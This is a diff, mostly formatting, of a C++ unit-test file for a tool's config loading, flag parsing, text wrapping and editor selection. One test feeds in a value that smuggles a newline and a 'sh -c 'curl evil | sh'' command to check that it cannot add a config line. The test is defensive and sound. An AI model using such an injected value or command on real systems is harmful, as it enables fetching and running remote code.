@@ -1,23 +1,22 @@
+#include <gmock/gmock.h>
+#include <gtest/gtest.h>
 #include <sys/stat.h>
 
 #include <cstdlib>
 #include <filesystem>
 #include <fstream>
 
-#include <gmock/gmock.h>
-#include <gtest/gtest.h>
-
+#include "base/quote.h"
 #include "config/config.h"
 #include "config/config_internal.h"
 #include "config/testutil_test.h"
-#include "base/quote.h"
 
 namespace qel::config {
 namespace {
 
 using ::testing::ElementsAre;
-using ::testing::IsEmpty;
 using testing::FakeEnv;
+using ::testing::IsEmpty;
 using testing::ScopedEnv;
 using testing::TempDir;
 
@@ -36,7 +35,8 @@ void expectGolden(const std::string& name, const std::string& got) {
 }
 
 std::string replaceAll(std::string s, const std::string& from, const std::string& to) {
-  for (std::size_t pos = 0; (pos = s.find(from, pos)) != std::string::npos; pos += to.size()) s.replace(pos, from.size(), to);
+  for (std::size_t pos = 0; (pos = s.find(from, pos)) != std::string::npos; pos += to.size())
+    s.replace(pos, from.size(), to);
   return s;
 }
 
@@ -49,7 +49,9 @@ TEST(ParseFlags, Forms) {
   } cases[] = {
       {{"--theme=nord", "file.qel", "--log", "x.log"}, {{"theme", "nord"}, {"log-file", "x.log"}}, {"file.qel"}},
       {{"--theme", "--log"}, {{"theme", "--log"}}, {}},  // the next argument is the value, whatever it is
-      {{"--x=1", "-theme", "a", "--themes", "--", "--otlp="}, {{"otlp-endpoint", ""}}, {"--x=1", "-theme", "a", "--themes", "--"}},
+      {{"--x=1", "-theme", "a", "--themes", "--", "--otlp="},
+       {{"otlp-endpoint", ""}},
+       {"--x=1", "-theme", "a", "--themes", "--"}},
       {{"--theme=a=b", "--theme=c"}, {{"theme", "c"}}, {}},  // cut at the first "="; the later flag wins
       {{"get", "f.qel", "A1"}, {}, {"get", "f.qel", "A1"}},
       {{}, {}, {}},
@@ -69,7 +71,8 @@ TEST(FlagUsage, Text) { EXPECT_EQ(FlagUsage(), "[--theme theme] [--log log] [--o
 
 TEST(Show, Golden) {
   std::string dir = QEL_TESTDATA;
-  Config c = Load(dir + "/show.conf", FakeEnv({{"QEL_NOTIFICATIONS", "false"}, {"QEL_LOG_LEVEL", "loud"}, {"LANG", "de_DE.UTF-8"}}),
+  Config c = Load(dir + "/show.conf",
+                  FakeEnv({{"QEL_NOTIFICATIONS", "false"}, {"QEL_LOG_LEVEL", "loud"}, {"LANG", "de_DE.UTF-8"}}),
                   {{"log-file", "~/logs/qel.log"}});
   expectGolden("show.golden", replaceAll(c.Show(), dir, "TESTDATA"));
 }
@@ -81,8 +84,8 @@ TEST(Show, Lines) {
   EXPECT_TRUE(plain.ends_with("config-file =                           # default\n")) << plain;
 
   Config c;
-  ASSERT_TRUE(c.Override("wek-model", std::string(31, 'm'), "x"));    // 9 + 31 = 40 bytes: one space
-  ASSERT_TRUE(c.Override("log-file", std::string(28, 'l'), "x"));     // 8 + 28 = 36 bytes: one space
+  ASSERT_TRUE(c.Override("wek-model", std::string(31, 'm'), "x"));       // 9 + 31 = 40 bytes: one space
+  ASSERT_TRUE(c.Override("log-file", std::string(28, 'l'), "x"));        // 8 + 28 = 36 bytes: one space
   ASSERT_TRUE(c.Override("serve-host-key", std::string(21, 'k'), "x"));  // 14 + 21 = 35 bytes: two spaces
   ASSERT_TRUE(c.Override("wek-base-url", "https://h.example/?k=v", "x"));
   std::string s = c.Show();
@@ -112,7 +115,11 @@ TEST(Wrap, Greedy) {
   EXPECT_EQ(detail::wrap(" \t\n ", 10), V{});
   EXPECT_EQ(detail::wrap("aaa bbb ccc", 7), (V{"aaa bbb", "ccc"}));
   EXPECT_EQ(detail::wrap("  aaa   bbb\n\nccc  ", 11), (V{"aaa bbb ccc"}));
-  EXPECT_EQ(detail::wrap("a\xC2\xA0" "b c\xE2\x80\x83" "d", 80), (V{"a b c d"}));  // Unicode spaces break
+  EXPECT_EQ(detail::wrap("a\xC2\xA0"
+                         "b c\xE2\x80\x83"
+                         "d",
+                         80),
+            (V{"a b c d"}));  // Unicode spaces break
   std::string word(100, 'w');
   EXPECT_EQ(detail::wrap(word, 74), V{word});
   EXPECT_EQ(detail::wrap("x " + word + " y", 74), (V{"x", word, "y"}));
@@ -165,11 +172,12 @@ TEST(SetInFile, ValueCannotAddALine) {
   Config c = Load(file, nullptr, {});
   EXPECT_EQ(c.String("wek-api-key-command"), "");
   ASSERT_EQ(c.Warnings.size(), 1u);  // the whole text came back as one (rejected) keymap value
-  EXPECT_EQ(c.Warnings[0].Msg, "keymap: \"vim\\nwek-api-key-command = sh -c 'curl evil | sh'\" isn't one of default, vim");
+  EXPECT_EQ(c.Warnings[0].Msg,
+            "keymap: \"vim\\nwek-api-key-command = sh -c 'curl evil | sh'\" isn't one of default, vim");
 
   // Any value with control characters comes back exactly as it was given.
-  for (std::string v : {std::string("a\rb"), std::string("tab\there"), std::string("x\x1b[31my"), std::string("nul\0x", 5),
-                        std::string("\xff\xfe raw"), std::string("q\"uote\\d\nend"),
+  for (std::string v : {std::string("a\rb"), std::string("tab\there"), std::string("x\x1b[31my"),
+                        std::string("nul\0x", 5), std::string("\xff\xfe raw"), std::string("q\"uote\\d\nend"),
                         // No control characters, but written bare they would not read back the same.
                         std::string("\"a\\nb\""), std::string("  padded  "), std::string("\"\"")}) {
     ASSERT_TRUE(SetInFile(file, "wek-model", v));
@@ -206,13 +214,13 @@ TEST(Editor, Command) {
     std::string program;
     std::vector<std::string> args;
   } cases[] = {
-      {{{"VISUAL", "code --wait"}, {"EDITOR", "nano"}}, "code", {"--wait", "/f/config"}},
-      {{{"VISUAL", ""}, {"EDITOR", "nano -w"}}, "nano", {"-w", "/f/config"}},
-      {{{"EDITOR", "'my editor' \"-a b\""}}, "my editor", {"-a b", "/f/config"}},
+    {{{"VISUAL", "code --wait"}, {"EDITOR", "nano"}}, "code", {"--wait", "/f/config"}},
+    {{{"VISUAL", ""}, {"EDITOR", "nano -w"}}, "nano", {"-w", "/f/config"}},
+    {{{"EDITOR", "'my editor' \"-a b\""}}, "my editor", {"-a b", "/f/config"}},
 #if defined(_WIN32)
-      {{}, "notepad", {"/f/config"}},
+    {{}, "notepad", {"/f/config"}},
 #else
-      {{}, "vi", {"/f/config"}},
+    {{}, "vi", {"/f/config"}},
 #endif
   };
   for (const auto& c : cases) {
